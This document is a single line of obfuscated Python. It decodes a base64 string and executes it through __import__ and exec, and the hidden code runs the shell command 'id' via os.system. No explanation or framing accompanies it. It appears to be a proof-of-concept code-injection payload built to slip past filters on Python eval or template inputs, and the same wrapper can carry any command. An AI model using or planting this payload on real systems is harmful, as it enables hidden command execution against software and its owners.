__import__('builtins').exec(__import__('builtins').compile(__import__('base64').b64decode("aW1wb3J0IG9zO29zLnN5c3RlbSgiaWQiKQ=="),'<string>','exec'))
